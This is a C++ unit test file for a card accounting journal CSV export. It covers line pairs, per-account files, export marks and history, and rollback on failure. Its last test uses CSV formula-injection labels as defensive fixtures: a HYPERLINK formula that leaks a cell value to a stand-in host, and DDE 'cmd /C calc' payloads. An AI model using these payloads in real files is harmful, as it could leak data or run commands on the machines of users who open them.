// Card accounting journal: lines, grouping per card account, file names, marks and history
// as one unit with each file.
#include "export/CardJournal.h"
#include "export/ExportSelection.h"

#include "export/ExportFixture.h"

#include <gtest/gtest.h>

namespace qv::test {
namespace {

namespace fs = std::filesystem;

// The export receives no list of entries, only the data module, so each test inserts with Carte,
// then loads with Charger, then exports. An entry inserted after the load would not be in the
// selection.
class CardJournalTest : public ExportFixture {
protected:
  // Returns the id given by Ajouter, from which the tests build the expected piece reference: id 1
  // gives "CB-1". The account type "card" goes with the "CARD" filter used by Charger.
  long long Carte(const std::string& iban, long long compte, double amount, const std::string& date,
                  const std::string& description = "Achat", const std::string& account = "card-1") {
    Ligne l;
    l.iban = iban;
    l.compte_id = compte;
    l.amount = amount;
    l.date = date;
    l.description = description;
    // The bank's label stays non-empty even when the description is blank, which gives the export
    // something to fall back on.
    l.provider = "PRLV " + description;
    l.account_type = "card";
    l.account_id = account;
    l.bank_name = "Banque Test / CARTE";
    return Ajouter(l);
  }
  // Carte sets no currency, so the code is written straight into the table. It has to be there
  // before Charger runs for the selection to pick it up.
  void Devise(long long id, const std::string& code) {
    SQLite::Statement q(db(), "UPDATE T_ECRITURES SET currency_code = :c WHERE ecriture_id = :id");
    q.bind(":c", code);
    q.bind(":id", static_cast<int64_t>(id));
    q.exec();
  }
  // The result counts loaded entries, including those the export later leaves out: zero amounts
  // and compte 0 are still in it.
  int Charger() { return ChargerExportEnMemTable(dm(), "", "", "", "", false, "CARD"); }
  std::string Dossier() { return out("journal").string() + "/"; }
};

// Three entries are loaded but two are exported, because the zero amount gives no journal line.
// The returned 2 counts entries and not lines: the log further down shows 2 entries for 4 lines.
TEST_F(CardJournalTest, WritesTwoLinesPerPurchaseAndRefundAndRecordsTheFile) {
  const long long achat = Carte("FR76CB01", 3, -45.9, "2024-03-05", "Boulangerie");
  const long long remb = Carte("FR76CB01", 3, 20, "2024-03-09", "  ", "card-1");
  const long long zero = Carte("FR76CB01", 3, 0, "2024-03-07", "Rien");
  // The spaces around the code check that it is trimmed: the file must hold "EUR". The refund,
  // left without a code, must show an empty quoted field.
  Devise(achat, " EUR ");
  ASSERT_EQ(Charger(), 3);

  // Starting from -1 shows that the export sets the counter itself: merely adding one to it would
  // give 0.
  int fichiers = -1;
  EXPECT_EQ(ExporterComptableCartes(dm(), "CB", "5112", Dossier(), "EXPORT", fichiers), 2);
  EXPECT_EQ(fichiers, 1);

  const auto files = Files(out("journal"));
  ASSERT_EQ(files.size(), 1u);
  EXPECT_EQ(files[0].filename().string(), "cartes_comptables_FR76CB01_C3_20240520_143005.csv");
  const std::string a = "CB-" + std::to_string(achat), r = "CB-" + std::to_string(remb);
  // The purchase of -45.9 puts 45,90 in the first amount column on 4711100 and in the second on
  // 5112. The refund of 20 swaps the two accounts. Both lines of a pair share one reference and
  // one amount, so each entry balances by itself.
  EXPECT_EQ(ReadFile(files[0]),
            std::string(kEnteteJournalCartes) + "\r\n" +
                "\"05/03/2024\";\"CB\";\"4711100\";;\"" + a + "\";\"Boulangerie\";\"45,90\";\"\";;;\"EUR\"\r\n" +
                "\"05/03/2024\";\"CB\";\"5112\";;\"" + a + "\";\"Boulangerie\";\"\";\"45,90\";;;\"EUR\"\r\n" +
                // an empty service label falls back to the bank's label
                "\"09/03/2024\";\"CB\";\"5112\";;\"" + r + "\";\"PRLV\";\"20,00\";\"\";;;\"\"\r\n" +
                "\"09/03/2024\";\"CB\";\"4711100\";;\"" + r + "\";\"PRLV\";\"\";\"20,00\";;;\"\"\r\n");

  // The zero entry keeps nb_exports at 0 and no format or user: having been loaded is not enough
  // to be marked, only having been written.
  EXPECT_EQ(Rows(db(), "SELECT ecriture_id, COALESCE(format_dernier_export,'-'), nb_exports, COALESCE(user_export,'-') "
                       "FROM T_ECRITURES ORDER BY ecriture_id"),
            (std::vector<std::vector<std::string>>{{std::to_string(achat), "CSV-COMPTA-CB", "1", "alice"},
                                                   {std::to_string(remb), "CSV-COMPTA-CB", "1", "alice"},
                                                   {std::to_string(zero), "-", "0", "-"}}));
  // The totals are those of the entries by sign, 45.9 and 20.0, and not those of the journal
  // columns, which would both be 65.90. The two dates are the first and last exported ones, and
  // the path must equal the one found on disk.
  EXPECT_EQ(Rows(db(), "SELECT compte_id, format_export, iban, date_debut_export, date_fin_export, "
                       "nb_ecritures_exportees, total_debit_exporte, total_credit_exporte, type_export, user_export, "
                       "fichier_genere FROM T_EXPORTS"),
            (std::vector<std::vector<std::string>>{{"3", "CSV-COMPTA-CB", "FR76CB01", "2024-03-05", "2024-03-09", "2",
                                                    "45.9", "20.0", "EXPORT", "alice", files[0].string()}}));
  const auto logs = Logs("Fichier=%");
  ASSERT_EQ(logs.size(), 1u);
  EXPECT_EQ(logs[0], "Fichier=" + files[0].string() +
                         " Carte_id=3 IBAN=FR76CB01 Account_id=card-1 Ecritures=2 Lignes_comptables=4");
}

// Five entries on five accounts give three files. The name uses the IBAN when there is one, else
// the account id, else the word CARTE, followed by C and the compte number, which keeps two
// anonymous cards apart.
TEST_F(CardJournalTest, OneFilePerCardAccountNamedByIbanThenAccountIdThenCarte) {
  Carte("", 0, -5, "2024-03-01", "Sans compte");  // local account 0: never written
  Carte("", 7, -6, "2024-03-01", "Par id", "acc-77");
  Carte("", 8, -7, "2024-03-01", "Anonyme", "");
  Carte("FR76CB02", 9, 8, "2024-03-02", "Retour");
  Carte("FR76CB03", 10, 0, "2024-03-02", "Nul");   // no journal line: no file
  ASSERT_EQ(Charger(), 5);

  int fichiers = 0;
  EXPECT_EQ(ExporterComptableCartes(dm(), "ACH", "58", Dossier(), "REEXPORT", fichiers), 3);
  EXPECT_EQ(fichiers, 3);
  std::vector<std::string> names;
  for (const auto& f : Files(out("journal"))) names.push_back(f.filename().string());
  // The order is by byte value, so upper case comes before lower case and "acc-77" ends up last.
  EXPECT_EQ(names, (std::vector<std::string>{"cartes_comptables_CARTE_C8_20240520_143005.csv",
                                             "cartes_comptables_FR76CB02_C9_20240520_143005.csv",
                                             "cartes_comptables_acc-77_C7_20240520_143005.csv"}));
  // The mode passed to the export is what the history stores, even though these entries had not
  // been exported before.
  EXPECT_EQ(Rows(db(), "SELECT compte_id, type_export FROM T_EXPORTS ORDER BY compte_id"),
            (std::vector<std::vector<std::string>>{{"7", "REEXPORT"}, {"8", "REEXPORT"}, {"9", "REEXPORT"}}));
  EXPECT_EQ(Rows(db(), "SELECT COUNT(*) FROM T_ECRITURES WHERE compte_id IN (0, 10) AND nb_exports > 0"),
            (std::vector<std::vector<std::string>>{{"0"}}));
}

// Three cards give three files in compte order, and the second fails at its history row. This
// shows what is kept before the failure, undone at it and not started after it.
TEST_F(CardJournalTest, AFailedRecordingLeavesNeitherFileNorMarksAndStopsTheRun) {
  const long long premier = Carte("FR76CB01", 3, -10, "2024-03-05");
  Carte("FR76CB02", 4, -11, "2024-03-05");
  Carte("FR76CB03", 5, -12, "2024-03-05");
  ASSERT_EQ(Charger(), 3);
  // Only the history insert for compte 4 aborts, so the failure comes from the database while card
  // 3 goes through normally. The text given to RAISE is looked for in the log at the end.
  db().exec("CREATE TRIGGER test_panne_historique BEFORE INSERT ON T_EXPORTS WHEN NEW.compte_id = 4 "
            "BEGIN SELECT RAISE(ABORT, 'panne historique'); END");

  int fichiers = 0;
  EXPECT_ANY_THROW(ExporterComptableCartes(dm(), "CB", "511", Dossier(), "EXPORT", fichiers));
  // The counter is passed by reference, so it still tells how many files were completed although
  // the call threw and returned nothing.
  EXPECT_EQ(fichiers, 1);
  // The first card's file stays with its marks; the failed one leaves nothing; the third is not written.
  const auto files = Files(out("journal"));
  ASSERT_EQ(files.size(), 1u);
  EXPECT_EQ(files[0].filename().string(), "cartes_comptables_FR76CB01_C3_20240520_143005.csv");
  // Testing date_export as well as nb_exports would reveal a mark that was only partly undone.
  EXPECT_EQ(Rows(db(), "SELECT ecriture_id FROM T_ECRITURES WHERE nb_exports > 0 OR date_export IS NOT NULL"),
            (std::vector<std::vector<std::string>>{{std::to_string(premier)}}));
  EXPECT_EQ(Rows(db(), "SELECT compte_id FROM T_EXPORTS"), (std::vector<std::vector<std::string>>{{"3"}}));
  // This log row must outlive the undoing of the marks, since it is the only trace in the database
  // of the second file. It carries both the file name and the cause.
  const auto logs = Logs("Fichier cree mais marquage SQLite en echec : %");
  ASSERT_EQ(logs.size(), 1u);
  EXPECT_NE(logs[0].find("cartes_comptables_FR76CB02_C4_20240520_143005.csv"), std::string::npos);
  EXPECT_NE(logs[0].find("panne historique"), std::string::npos);
}

TEST_F(CardJournalTest, GoldenFileKeepsEveryRecordOnOneLine) {
  // Line breaks and tabs of a label become spaces: a quoted CR or LF would split the record.
  const long long id = Carte("FR76CB01", 3, -45.9, "2024-03-05", "Carte\r\nSUPERMARCHE\tLYON\n");
  Carte("FR76CB01", 3, 12, "2024-03-06", "Remboursement \"retour\"");
  // The golden file contains the piece reference, which is built from the entry id, so its bytes
  // can match only if the first id is 1.
  ASSERT_EQ(id, 1);
  ASSERT_EQ(Charger(), 2);
  int fichiers = 0;
  EXPECT_EQ(ExporterComptableCartes(dm(), "CB", "5112", Dossier(), "EXPORT", fichiers), 2);
  const auto files = Files(out("journal"));
  ASSERT_EQ(files.size(), 1u);
  ExpectGolden(files[0], "card_journal_crlf.csv");
}

// Both rules run on the same values because they are independent: a text may be a good journal
// code and a bad account, or the reverse.
TEST(CardJournalRules, JournalCodeAndCardAccount) {
  struct Cas {
    const char* valeur;
    bool journal, compte;
  };
  // A journal code takes 1 to 10 characters among capitals, digits, hyphen and underscore: ten
  // letters pass and eleven fail. An account is digits only and starts with 58 or 511, so "51" and
  // "512" fail. The last two values differ by a single zero and place the account's length limit
  // between them.
  const Cas cas[] = {
      {"CB", true, false},          {"AC-2_X", true, false},     {"ABCDEFGHIJ", true, false},
      {"ABCDEFGHIJK", false, false}, {"", false, false},         {"A B", false, false},
      {"ACHÉ", false, false},        {"ach", false, false},      {"58", true, true},
      {"511", true, true},           {"5112345", true, true},    {"51", true, false},
      {"512", true, false},          {"58A", true, false},       {"5", true, false},
      {"58000000000000000000", false, true}, {"580000000000000000000", false, false},
  };
  for (const auto& c : cas) {
    EXPECT_EQ(CodeJournalValide(c.valeur), c.journal) << c.valeur;
    EXPECT_EQ(Compte511Valide(c.valeur), c.compte) << c.valeur;
  }
}

TEST_F(CardJournalTest, HostileLabelsGoldenNeitherRunNorSplit) {
  // Labels a sender or a bank chose: formulas, a leading quote, control bytes. Each text
  // cell reads as text; dates and amounts stay as they are.
  const std::string libelles[] = {
      "=HYPERLINK(\"http://x.test/?\"&A1,\"clic\")", "+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0",
      "@SUM(1+1)*cmd|' /C calc'!A0", "\"ouvre une cellule", "\x07=BEL puis formule",
      std::string("NUL\0\x1B[31m ESC\x7F DEL", 18), "PAIEMENT CB 12-03 = 45,90"};
  for (const std::string& libelle : libelles) Carte("FR76CB01", 3, -45.9, "2024-03-05", libelle);
  const long long avecDevise = Carte("FR76CB01", 3, 12, "2024-03-06", "Remboursement");
  Devise(avecDevise, "=1+2");
  ASSERT_EQ(Charger(), 9);
  int fichiers = 0;
  EXPECT_EQ(ExporterComptableCartes(dm(), "-J1", "5112", Dossier(), "EXPORT", fichiers), 9);
  const auto files = Files(out("journal"));
  ASSERT_EQ(files.size(), 1u);
  ExpectGolden(files[0], "card_journal_hostile_labels.csv");
}

} // namespace
} // namespace qv::test
